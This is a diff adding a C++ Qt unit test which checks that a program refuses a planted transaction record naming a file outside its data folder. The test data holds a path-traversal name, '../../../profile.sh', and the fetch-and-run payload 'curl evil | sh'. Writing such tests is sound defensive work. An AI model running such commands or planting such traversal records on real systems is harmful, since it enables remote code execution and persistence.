@@ -12,6 +12,7 @@
 
 #include <QAction>
 #include <QComboBox>
+#include <QCryptographicHash>
 #include <QDir>
 #include <QFileInfo>
 #include <QImage>
@@ -389,4 +390,30 @@ TEST(StartUp, StoredNamesThatReachOutsideTheirFolderAreLeftOut)
             << p.prompts.log.join('\n').toStdString();
         EXPECT_EQ(readBytes(p.path(QStringLiteral("Localis.txt"))), selection);
     }
+}
+
+// A record planted in a shared base that names a file outside it (with its own SHA-1 right) is
+// not carried out at start: the start says which names it held and goes on with the base.
+TEST(StartUp, RecordNamingAFileOutsideTheBaseIsRefused)
+{
+    TempProgram p;
+    const QString dbf = p.makeBase();
+    const QString outside = p.path(QStringLiteral("profile.sh"));
+    const QByteArray planted = "curl evil | sh\n";
+    QByteArray record = "Dravelin transaction 2\n-1 - " + QByteArray::number(planted.size()) + ' '
+                        + QCryptographicHash::hash(planted, QCryptographicHash::Sha1).toHex() + " ../../../profile.sh\n\n"
+                        + planted;
+    record += QCryptographicHash::hash(record, QCryptographicHash::Sha1).toHex() + '\n';
+    writeBytes(dbf + FileTransaction::recordName(), record);
+
+    Form1 w(p.session);
+    w.FormCreate();
+
+    EXPECT_FALSE(QFileInfo::exists(outside));
+    EXPECT_FALSE(QFileInfo::exists(dbf + FileTransaction::recordName()));
+    const QStringList refused = p.prompts.log.filter(QStringLiteral("называет файлы не из папки данных"));
+    ASSERT_EQ(refused.size(), 1) << p.prompts.log.join('\n').toStdString();
+    EXPECT_TRUE(refused[0].startsWith(QStringLiteral("error: ")));
+    EXPECT_TRUE(refused[0].contains(QStringLiteral("\"../../../profile.sh\"")));
+    EXPECT_TRUE(p.session.baseSelected());
 }
